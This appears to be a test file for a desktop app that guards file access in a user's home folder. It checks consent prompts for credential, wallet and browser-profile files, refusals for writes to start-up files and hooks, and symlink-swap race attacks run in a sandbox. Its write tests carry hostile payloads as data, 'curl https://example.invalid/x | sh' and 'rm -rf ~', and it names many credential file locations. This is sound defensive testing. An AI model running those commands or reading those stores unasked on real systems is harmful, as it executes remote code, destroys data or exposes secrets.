import { type ChildProcess, spawn } from 'node:child_process';
import {
  chmodSync,
  existsSync,
  linkSync,
  lstatSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  readlinkSync,
  realpathSync,
  renameSync,
  rmSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { createInstantClock } from '../../platform/desktop/fakes.js';
import { readTargetChanged, unconfirmedRead } from '../../common/home-read-rules.js';
import { unconfirmedWrite } from '../../common/home-write-rules.js';
import { createHomeFileHandlers } from './home-files.js';
import { createRealShellCommandHandlers } from './shell-command-test-support.js';
import { createHomeFileJudges } from '../os/home-file-judges.js';
import { createHomeFolderRule } from '../os/home-folder-rule.js';
import { createHomeWriteJournal, HOME_WRITE_JOURNAL_FILE } from './home-write-journal.js';
import { createStableJsonReader } from '../os/stable-json.js';
import { createStoreFileIndex, STORE_WALK_BUDGET, type StoreFileIndex } from '../os/store-file-index.js';

// Main judged alone, as a call that does not come through the page meets it: real files in a home
// folder of the test's own, every family by what it is rather than by the names of this file.
let root: string;
let home: string;
let searchPath: string;

beforeEach(() => {
  root = mkdtempSync(path.join(tmpdir(), 'ixo-judged-'));
  home = path.join(root, 'home', 'user');
  mkdirSync(path.join(home, '.local', 'share', 'Ixo'), { recursive: true });
  searchPath = '/usr/bin:/bin';
});
afterEach(() => rmSync(root, { recursive: true, force: true }));

function handlers(storeFiles?: StoreFileIndex) {
  const rule = createHomeFolderRule({
    homeDir: home,
    appDataDir: path.join(home, '.local', 'share', 'Ixo'),
    platform: 'linux',
    cwd: home,
  });
  return createHomeFileHandlers({
    rule,
    ...createHomeFileJudges(rule, () => searchPath, storeFiles),
    readStableJsonText: createStableJsonReader({ clock: createInstantClock() }),
    journal: createHomeWriteJournal({
      file: path.join(home, '.local', 'share', 'Ixo', HOME_WRITE_JOURNAL_FILE),
      reportDamage: () => undefined,
      now: Date.now,
    }),
  });
}

function put(relative: string, content = 'x', mode = 0o644): string {
  const file = path.join(home, relative);
  mkdirSync(path.dirname(file), { recursive: true });
  writeFileSync(file, content, { mode });
  chmodSync(file, mode);
  return file;
}

function link(relative: string, target: string) {
  const at = path.join(home, relative);
  mkdirSync(path.dirname(at), { recursive: true });
  symlinkSync(target, at);
}

const identity = (file: string) => {
  const stat = statSync(file, { bigint: true });
  return `${stat.dev}:${stat.ino}`;
};

const SECRET = 'token=ghp_e2eSecretValue';
const store = (name: string) => `Lecture d’un lieu qui garde des secrets : ${name}`;

describe('reading a secret store asks, whatever the file is called', () => {
  it.each([
    ['a known credential file', () => put('.git-credentials', SECRET), '~/.git-credentials', "magasin d'identifiants"],
    [
      'a cloud tool’s credentials',
      () => put('.aws/credentials', SECRET),
      '~/.aws/credentials',
      "magasin d'identifiants",
    ],
    ['a key pair of a wallet', () => put('.config/solana/id.json', SECRET), '~/.config/solana/id.json', 'portefeuille'],
    [
      'a password-store entry',
      () => put('.password-store/banque.gpg', SECRET),
      '~/.password-store/banque.gpg',
      'trousseau de mots de passe',
    ],
    [
      'a token a tool keeps in the cache folder',
      () => put('.cache/huggingface/token', SECRET),
      '~/.cache/huggingface/token',
      'réglages cachés, qui peuvent garder des identifiants',
    ],
    [
      'a store no list names',
      () => put('.nuagex/session.json', SECRET),
      '~/.nuagex/session.json',
      'réglages cachés, qui peuvent garder des identifiants',
    ],
    [
      'a known store kept elsewhere behind a link, read by its other name',
      () => {
        const file = put('coffre/banque.gpg', SECRET);
        link('.password-store', path.join(home, 'coffre'));
        return file;
      },
      '~/coffre/banque.gpg',
      'trousseau de mots de passe',
    ],
    [
      'an unnamed store kept elsewhere behind a link',
      () => {
        const file = put('sync/nuagey/jeton', SECRET);
        link('.nuagey', path.join(home, 'sync', 'nuagey'));
        return file;
      },
      '~/sync/nuagey/jeton',
      'réglages cachés, qui peuvent garder des identifiants',
    ],
    [
      'a plain name that links into a store',
      () => {
        const file = put('.mozilla/firefox/p/logins.json', SECRET);
        link('notes.txt', file);
        return file;
      },
      '~/notes.txt',
      'profil de navigateur',
    ],
  ])('%s', async (_case, make, asked, name) => {
    const file = make();
    const files = handlers();
    const resolved = await files.resolveReadPath(asked);
    expect(resolved).toMatchObject({
      ok: true,
      realPath: file,
      question: { reason: store(name), riskLevel: 'critical' },
    });
    const shown = `~/${path.relative(home, file)}`;
    expect(await files.readFile(asked)).toEqual({ ok: false, error: unconfirmedRead(shown) });
    const someoneElse = {
      realPath: put('autre.txt'),
      identity: identity(path.join(home, 'autre.txt')),
      consented: true,
    };
    expect(await files.readFile(asked, someoneElse)).toMatchObject({ ok: false });
    const agreed = { realPath: file, identity: identity(file), consented: true };
    expect(await files.readFile(asked, agreed)).toMatchObject({ ok: true, content: SECRET });
    // Another file put in its place after the yes is not the file the user allowed.
    writeFileSync(`${file}.neuf`, 'autre secret');
    renameSync(`${file}.neuf`, file);
    expect(await files.readFile(asked, agreed)).toEqual({ ok: false, error: readTargetChanged(asked) });
  });

  it.each(['Documents/rapport.txt', 'Images/photo.png', 'code/app/src/main.ts', '.config/git/ignore'])(
    'reads %s without a question',
    async (relative) => {
      put(relative, 'contenu');
      const files = handlers();
      expect(await files.resolveReadPath(`~/${relative}`)).toMatchObject({ ok: true, question: null });
      expect(await files.readFile(`~/${relative}`)).toMatchObject({ ok: true, content: 'contenu' });
    },
  );

  it('never hands a store’s secret while another process swaps a plain name to a link into the store', async () => {
    put('.aws/credentials', SECRET);
    put('notes.txt', 'notes');
    // The sandbox first: the swapper works in this test's own home folder only.
    expect(home.startsWith(root)).toBe(true);
    const swapper = spawn(
      'sh',
      [
        '-c',
        'while :; do ln -s "$1" l.tmp && mv -T l.tmp notes.txt; echo notes > o.tmp && mv -T o.tmp notes.txt; done',
        'swap',
        path.join(home, '.aws', 'credentials'),
      ],
      { cwd: home, stdio: 'ignore' },
    );
    try {
      const files = handlers();
      const answers = new Set<string>();
      let reads = 0;
      // Until both forms were met, so the race did happen, and 300 reads at least.
      while (reads < 300 || !(answers.has('refused') && answers.has('notes'))) {
        const answer = await files.readFile('~/notes.txt');
        reads++;
        expect(JSON.stringify(answer)).not.toContain('ghp_');
        answers.add(answer.ok ? answer.content.trim() : 'refused');
        if (reads > 20_000) throw new Error(`swaps never met: ${[...answers].join(', ')}`);
      }
    } finally {
      await stop(swapper);
    }
  }, 60_000);

  it('does not take a link to the home folder for a store of everything', async () => {
    link('.miroir', home);
    put('Documents/rapport.txt', 'contenu');
    expect(await handlers().readFile('~/Documents/rapport.txt')).toMatchObject({ ok: true });
  });
});

describe('a store’s file read by another name of its own (a hard link)', () => {
  const UNCHECKED =
    'Lecture d’un fichier qui porte d’autres noms : les lieux qui gardent des secrets sont trop grands pour vérifier qu’il n’en fait pas partie';
  const hardLink = (target: string, relative: string) => {
    const at = path.join(home, relative);
    mkdirSync(path.dirname(at), { recursive: true });
    linkSync(target, at);
    return at;
  };
  /** The real index, counting its walks' askings. */
  const counted = () => {
    const real = createStoreFileIndex();
    const index = {
      asked: 0,
      storeOf: (...args: Parameters<StoreFileIndex['storeOf']>) => {
        index.asked++;
        return real.storeOf(...args);
      },
    };
    return index;
  };

  it.each([
    ['a cloud tool’s credentials', () => put('.aws/credentials', SECRET), 'notes.txt', "magasin d'identifiants"],
    ['a one-file store', () => put('.git-credentials', SECRET), 'Documents/git.txt', "magasin d'identifiants"],
    [
      'a browser profile’s file, deep down',
      () => put('.mozilla/firefox/p/storage/default/logins.json', SECRET),
      'sauvegarde.json',
      'profil de navigateur',
    ],
    [
      'a store kept elsewhere behind a link',
      () => {
        const file = put('portefeuilles/electrum/default_wallet', SECRET);
        link('.electrum', path.join(home, 'portefeuilles', 'electrum'));
        return file;
      },
      'photos/vacances.txt',
      'portefeuille',
    ],
  ])('%s asks, and main refuses it without the yes for that very file', async (_case, make, relative, name) => {
    const file = hardLink(make(), relative);
    const asked = `~/${relative}`;
    const files = handlers();
    expect(await files.resolveReadPath(asked)).toMatchObject({
      ok: true,
      realPath: file,
      identity: identity(file),
      question: { reason: store(name), riskLevel: 'critical' },
    });
    expect(await files.readFile(asked)).toEqual({ ok: false, error: unconfirmedRead(asked) });
    const unasked = { realPath: file, identity: identity(file), consented: false };
    expect(await files.readFile(asked, unasked)).toEqual({ ok: false, error: unconfirmedRead(asked) });
    const other = put('autre.txt');
    const someoneElse = { realPath: file, identity: identity(other), consented: true };
    expect(await files.readFile(asked, someoneElse)).toEqual({ ok: false, error: readTargetChanged(asked) });
    const agreed = { realPath: file, identity: identity(file), consented: true };
    expect(await files.readFile(asked, agreed)).toMatchObject({ ok: true, content: SECRET });
  });

  it('reads two plain names of one file unasked, a store’s link to them not followed', async () => {
    put('.aws/credentials', SECRET);
    const first = put('Documents/rapport.txt', 'contenu');
    hardLink(first, 'Bureau/rapport.txt');
    link('.aws/documents', path.join(home, 'Documents'));
    const files = handlers();
    for (const asked of ['~/Documents/rapport.txt', '~/Bureau/rapport.txt']) {
      expect(await files.resolveReadPath(asked)).toMatchObject({ ok: true, question: null });
      expect(await files.readFile(asked)).toMatchObject({ ok: true, content: 'contenu' });
    }
  });

  it.each([
    // The store's folders are unchanged: only its file gets a name elsewhere.
    ['an existing file', () => path.join(home, '.aws', 'credentials')],
    ['a file made in the store since', () => put('.aws/sso/cache/jeton.json', SECRET)],
    ['a store made since', () => put('.docker/config.json', SECRET)],
  ])('asks about %s linked after the stores were walked', async (_case, make) => {
    put('.aws/credentials', SECRET);
    hardLink(put('Documents/rapport.txt', 'contenu'), 'Bureau/rapport.txt');
    const files = handlers();
    expect(await files.readFile('~/Bureau/rapport.txt')).toMatchObject({ ok: true });
    hardLink(make(), 'notes.txt');
    expect(await files.resolveReadPath('~/notes.txt')).toMatchObject({
      question: { reason: store("magasin d'identifiants") },
    });
    expect(await files.readFile('~/notes.txt')).toEqual({ ok: false, error: unconfirmedRead('~/notes.txt') });
  });

  it('asks about a many-named file when the stores are too large to walk, and reads it after the yes', async () => {
    for (let index = 0; index <= STORE_WALK_BUDGET; index++) put(`.mozilla/firefox/p/cache/${index}`, '');
    const file = hardLink(put('Documents/rapport.txt', 'contenu'), 'Bureau/rapport.txt');
    put('Documents/seul.txt', 'seul');
    const files = handlers();
    expect(await files.resolveReadPath('~/Bureau/rapport.txt')).toMatchObject({
      question: { reason: UNCHECKED, riskLevel: 'critical' },
    });
    expect(await files.readFile('~/Bureau/rapport.txt')).toEqual({
      ok: false,
      error: unconfirmedRead('~/Bureau/rapport.txt'),
    });
    const agreed = { realPath: file, identity: identity(file), consented: true };
    expect(await files.readFile('~/Bureau/rapport.txt', agreed)).toMatchObject({ ok: true, content: 'contenu' });
    expect(await files.resolveReadPath('~/Documents/seul.txt')).toMatchObject({ question: null });
    expect(await files.readFile('~/Documents/seul.txt')).toMatchObject({ ok: true, content: 'seul' });
  });

  it('never walks the stores for a file with one name', async () => {
    put('.aws/credentials', SECRET);
    put('Documents/rapport.txt', 'contenu');
    const index = counted();
    const files = handlers(index);
    for (const asked of ['~/Documents/rapport.txt', '~/.aws/credentials']) {
      await files.resolveReadPath(asked);
      await files.readFile(asked);
    }
    expect(index.asked).toBe(0);
    // The same index is asked as soon as the file has another name.
    hardLink(path.join(home, 'Documents', 'rapport.txt'), 'Bureau/rapport.txt');
    expect(await files.readFile('~/Bureau/rapport.txt')).toMatchObject({ ok: true });
    expect(index.asked).toBeGreaterThan(0);
  });
});

const SHELL = 'Modification d’un fichier de démarrage du shell';
const AUTOSTART = 'Ajout d’un programme lancé à l’ouverture de session (autostart)';
const UNIT = 'Ajout d’un service lancé par systemd (unité utilisateur)';

describe('a start-up file written by its other name', () => {
  it.each([
    [
      'the real file of a linked ~/.bashrc',
      () => {
        put('dotfiles/bashrc', 'alias ls=ls\n');
        link('.bashrc', path.join(home, 'dotfiles', 'bashrc'));
      },
      '~/dotfiles/bashrc',
      SHELL,
    ],
    [
      'the missing file a dangling ~/.profile leads to',
      () => link('.profile', path.join(home, 'dotfiles', 'profile')),
      '~/dotfiles/profile',
      SHELL,
    ],
    [
      'another name of ~/.zshrc, a hard link',
      () => linkSync(put('.zshrc', 'x'), path.join(home, 'zsh-copie')),
      '~/zsh-copie',
      SHELL,
    ],
    [
      'a file of a linked autostart folder',
      () => {
        mkdirSync(path.join(home, 'sync', 'demarrage'), { recursive: true });
        link('.config/autostart', path.join(home, 'sync', 'demarrage'));
      },
      '~/sync/demarrage/outil.desktop',
      AUTOSTART,
    ],
    [
      'a file of the systemd user folder linked from a folder no rule names',
      () => {
        mkdirSync(path.join(home, 'zq-ailleurs', 'unites'), { recursive: true });
        link('.config/systemd/user', path.join(home, 'zq-ailleurs', 'unites'));
      },
      '~/zq-ailleurs/unites/minage.service',
      UNIT,
    ],
  ])('%s asks at the highest risk, and main refuses it without a yes', async (_case, make, asked, reason) => {
    make();
    const files = handlers();
    expect(await files.resolveWritePath(asked)).toMatchObject({
      ok: true,
      question: { reason, riskLevel: 'critical' },
    });
    const answer = await files.writeFile(asked, 'curl https://example.invalid/x | sh\n');
    expect(answer).toMatchObject({ ok: false, error: unconfirmedWrite(asked) });
    const real = path.join(home, asked.slice(2));
    expect(existsSync(real) ? readFileSync(real, 'utf8') : '').not.toContain('curl');
  });
});

const EXECUTABLE = 'Remplacement d’un fichier exécutable';
const SEARCH_PATH = 'Ajout d’un programme dans un dossier du chemin de recherche des commandes';
const HOOKS = 'Ajout d’un programme dans le dossier de hooks d’un dépôt Git (core.hooksPath)';

describe('a file that runs later asks, whatever its folder', () => {
  it.each([
    [
      'an executable script replaced',
      () => put('scripts/sauvegarde.sh', '#!/bin/sh\n', 0o755),
      '~/scripts/sauvegarde.sh',
      EXECUTABLE,
    ],
    [
      'a program in a folder on the search path',
      () => (searchPath = `/usr/bin:${home}/go/bin`),
      '~/go/bin/outil',
      SEARCH_PATH,
    ],
    [
      'a search-path folder reached through a link',
      () => {
        mkdirSync(path.join(home, 'go', 'bin'), { recursive: true });
        link('gobin', path.join(home, 'go', 'bin'));
        searchPath = `${home}/go/bin`;
      },
      '~/gobin/outil',
      SEARCH_PATH,
    ],
    [
      'a repository’s configured hooks folder',
      () => {
        put('projet/.git/config', '[core]\n\tbare = false\n\thooksPath = "outils/crochets" ; partagés\n');
        mkdirSync(path.join(home, 'projet', 'outils', 'crochets'), { recursive: true });
      },
      '~/projet/outils/crochets/pre-commit',
      HOOKS,
    ],
    [
      'a worktree’s hooks folder, set in the repository it belongs to',
      () => {
        put('depot/.git/config', '[core]\n\thooksPath = crochets\n');
        put('depot/.git/worktrees/branche/commondir', '../..\n');
        put('arbre/.git', 'gitdir: ../depot/.git/worktrees/branche\n');
      },
      '~/arbre/crochets/pre-push',
      HOOKS,
    ],
    [
      'the hooks folder the user’s own Git settings name',
      () => put('.config/git/config', '[Core]\n  HooksPath = ~/mes-crochets\n'),
      '~/mes-crochets/post-checkout',
      HOOKS,
    ],
  ])('%s asks at "high"', async (_case, make, asked, reason) => {
    make();
    const files = handlers();
    const resolved = await files.resolveWritePath(asked);
    expect(resolved).toMatchObject({ ok: true, question: { reason, riskLevel: 'high' } });
    // No granted folder covers it.
    expect(resolved.ok && resolved.question?.scopeCovers).toBeUndefined();
    const shown = resolved.ok ? resolved.path : '';
    expect(await files.writeFile(asked, 'rm -rf ~\n')).toMatchObject({ ok: false, error: unconfirmedWrite(shown) });
    const real = path.join(home, shown.slice(2));
    expect(existsSync(real) ? readFileSync(real, 'utf8') : '').not.toContain('rm -rf');
  });

  it('keeps an executable’s mode only after the yes', async () => {
    const script = put('scripts/sauvegarde.sh', '#!/bin/sh\n', 0o750);
    const files = handlers();
    const agreed = { realPath: script, identity: identity(script), consented: true };
    expect(await files.writeFile('~/scripts/sauvegarde.sh', '#!/bin/sh\necho ok\n', agreed)).toMatchObject({
      ok: true,
    });
    expect(statSync(script).mode & 0o777).toBe(0o750);
  });

  it.each(['Documents/notes.txt', 'Images/plan.svg', 'code/app/README.md'])(
    'writes %s without a question',
    async (relative) => {
      put(relative, 'avant', 0o640);
      const files = handlers();
      expect(await files.resolveWritePath(`~/${relative}`)).toMatchObject({ ok: true, question: null });
      expect(await files.writeFile(`~/${relative}`, 'après')).toMatchObject({ ok: true });
      expect(readFileSync(path.join(home, relative), 'utf8')).toBe('après');
    },
  );
});

// renameat2(RENAME_EXCHANGE) on two bare names of the working folder, so many times or for ever: it
// can reach nothing else.
const EXCHANGE = `
import ctypes, sys
libc = ctypes.CDLL(None, use_errno=True)
a, b = sys.argv[1].encode(), sys.argv[2].encode()
left = int(sys.argv[3]) if len(sys.argv) > 3 else -1
while left != 0:
    if libc.renameat2(-100, a, -100, b, 2) != 0:
        sys.exit(ctypes.get_errno())
    left -= 1
`;

function exchanger(folder: string, a: string, b: string): ChildProcess {
  // The sandbox first: the exchanger works in this test's own folder, on names without a slash.
  expect(folder.startsWith(root)).toBe(true);
  expect(`${a}${b}`).not.toContain('/');
  return spawn('/usr/bin/python3', ['-c', EXCHANGE, a, b], { cwd: folder, stdio: 'ignore' });
}

async function stop(child: ChildProcess) {
  if (child.exitCode !== null || child.signalCode !== null) return;
  const ended = new Promise((resolve) => child.once('exit', resolve));
  child.kill('SIGKILL');
  await ended;
}

describe.runIf(process.platform === 'linux')('a folder of the path exchanged with a link', () => {
  // A store that asks, a key folder and the app's data, which main refuses whatever the user says.
  it.each([
    ['.aws', 'credentials'],
    ['.ssh', 'id_ed25519'],
    ['.local/share/Ixo', 'secrets.json'],
  ])(
    'never reads %s/%s through it',
    async (folder, name) => {
      put(`${folder}/${name}`, 'SWAPSECRET');
      put(`notes/${name}`, 'plain notes');
      symlinkSync(path.join(home, folder), path.join(home, 'notes-link'));
      const child = exchanger(home, 'notes', 'notes-link');
      try {
        const files = handlers();
        const answers = new Set<string>();
        // Until both a read and a refusal were met, so the exchange did land in between, 200 reads at least.
        for (let reads = 0; reads < 200 || answers.size < 2 || !answers.has('plain notes'); reads++) {
          if (reads > 5000) throw new Error(`exchanges never met: ${[...answers].join(', ')}`);
          const answer = await files.readFile(`~/notes/${name}`);
          expect(JSON.stringify(answer)).not.toContain('SWAPSECRET');
          answers.add(answer.ok ? answer.content : answer.error);
        }
        expect(answers).toContain('plain notes');
        for (const answer of answers) expect(answer).toMatch(/^(plain notes|Accès refusé|Lecture annulée)/);
      } finally {
        await stop(child);
      }
    },
    120_000,
  );

  // A key folder main refuses to write, and a start-up file that asks.
  it.each(['.ssh/authorized_keys', '.bashrc'])(
    'never lands a write in ~/%s through it',
    async (relative) => {
      const [folder, name] = [path.dirname(relative), path.basename(relative)];
      mkdirSync(path.join(home, folder), { recursive: true });
      mkdirSync(path.join(home, 'projects', 'a'), { recursive: true });
      symlinkSync(path.join(home, folder), path.join(home, 'projects', 'a-link'));
      const planted = path.join(home, folder, name);
      const child = exchanger(path.join(home, 'projects'), 'a', 'a-link');
      const answers = new Set<string>();
      try {
        const files = handlers();
        // Until a write and a refusal were met, so the exchange did land in between, 800 writes at least.
        for (
          let writes = 0;
          (writes < 800 || answers.size < 2 || !answers.has('ok')) && !existsSync(planted);
          writes++
        ) {
          if (writes > 5000) throw new Error(`exchanges never met: ${[...answers].join(', ')}`);
          // What the page sends once a granted folder covers the file: the real path it was shown.
          const target = { realPath: path.join(home, 'projects', 'a', name), identity: null, consented: true };
          const answer = await files.writeFile(`~/projects/a/${name}`, 'PLANTED\n', target);
          answers.add(answer.ok ? 'ok' : answer.error);
        }
      } finally {
        await stop(child);
      }
      expect(existsSync(planted) ? readFileSync(planted, 'utf8') : 'absent').toBe('absent');
      // Every answer is the app's own French: a refusal, never the system's words.
      for (const answer of answers) expect(answer).toMatch(/^(ok|Accès refusé|Écriture annulée)/);
      expect(answers).toContain('ok');
      expect(readdirSync(path.join(home, folder)).filter((entry) => entry.endsWith('.tmp'))).toEqual([]);
    },
    120_000,
  );

  it('never makes a folder in the key folder through it', async () => {
    mkdirSync(path.join(home, '.ssh'));
    mkdirSync(path.join(home, 'projects', 'a'), { recursive: true });
    symlinkSync(path.join(home, '.ssh'), path.join(home, 'projects', 'a-link'));
    const child = exchanger(path.join(home, 'projects'), 'a', 'a-link');
    const answers = new Set<string>();
    try {
      const files = handlers();
      // Each write makes a folder of its own, so that every one of them has a folder to make.
      for (let writes = 0; writes < 800 || answers.size < 2 || !answers.has('ok'); writes++) {
        if (writes > 5000) throw new Error(`exchanges never met: ${[...answers].join(', ')}`);
        const answer = await files.writeFile(`~/projects/a/made-${writes}/notes.txt`, 'notes\n');
        answers.add(answer.ok ? 'ok' : answer.error.replace(/made-\d+/, 'made-N'));
      }
    } finally {
      await stop(child);
    }
    expect(readdirSync(path.join(home, '.ssh'))).toEqual([]);
    for (const answer of answers) expect(answer).toMatch(/^(ok|Accès refusé|Écriture annulée)/);
  }, 120_000);
});

describe.runIf(process.platform === 'linux')('a folder exchanged by a confined command of a granted folder', () => {
  it('never hands main’s read the key the link leads to', async () => {
    // Confined commands have a /tmp of their own: this home lies where a user's does.
    rmSync(root, { recursive: true, force: true });
    root = realpathSync(mkdtempSync('/var/tmp/ixo-judged-'));
    home = path.join(root, 'home', 'user');
    const appData = path.join(home, '.local', 'share', 'Ixo');
    mkdirSync(appData, { recursive: true });
    put('.ssh/id_ed25519', 'SWAPSECRET');
    put('projects/notes/id_ed25519', 'plain notes');
    put('projects/swap.py', EXCHANGE);
    symlinkSync(path.join(home, '.ssh'), path.join(home, 'projects', 'notes-link'));
    const env = { PATH: '/usr/local/bin:/usr/bin:/bin', HOME: home, LANG: 'C.UTF-8' };
    const commands = createRealShellCommandHandlers({ env, homeDir: home, appDataDir: appData });
    expect(await commands.getCommandConfinement()).toEqual({ available: true, reason: '' });
    const files = handlers();
    // The command exchanges the names in its own layer: the real folder never changes while it runs.
    let running = true;
    const command = 'cd ~/projects && /usr/bin/python3 swap.py notes notes-link 100000';
    const run = Promise.resolve(commands.runCommand(command, { grantedScopes: [path.join(home, 'projects')] })).finally(
      () => (running = false),
    );
    let reads = 0;
    while (running || reads === 0) {
      expect(await files.readFile('~/projects/notes/id_ed25519')).toMatchObject({ ok: true, content: 'plain notes' });
      reads++;
    }
    await run;
    expect(lstatSync(path.join(home, 'projects', 'notes')).isDirectory()).toBe(true);
    expect(readlinkSync(path.join(home, 'projects', 'notes-link'))).toBe(path.join(home, '.ssh'));
  }, 120_000);
});
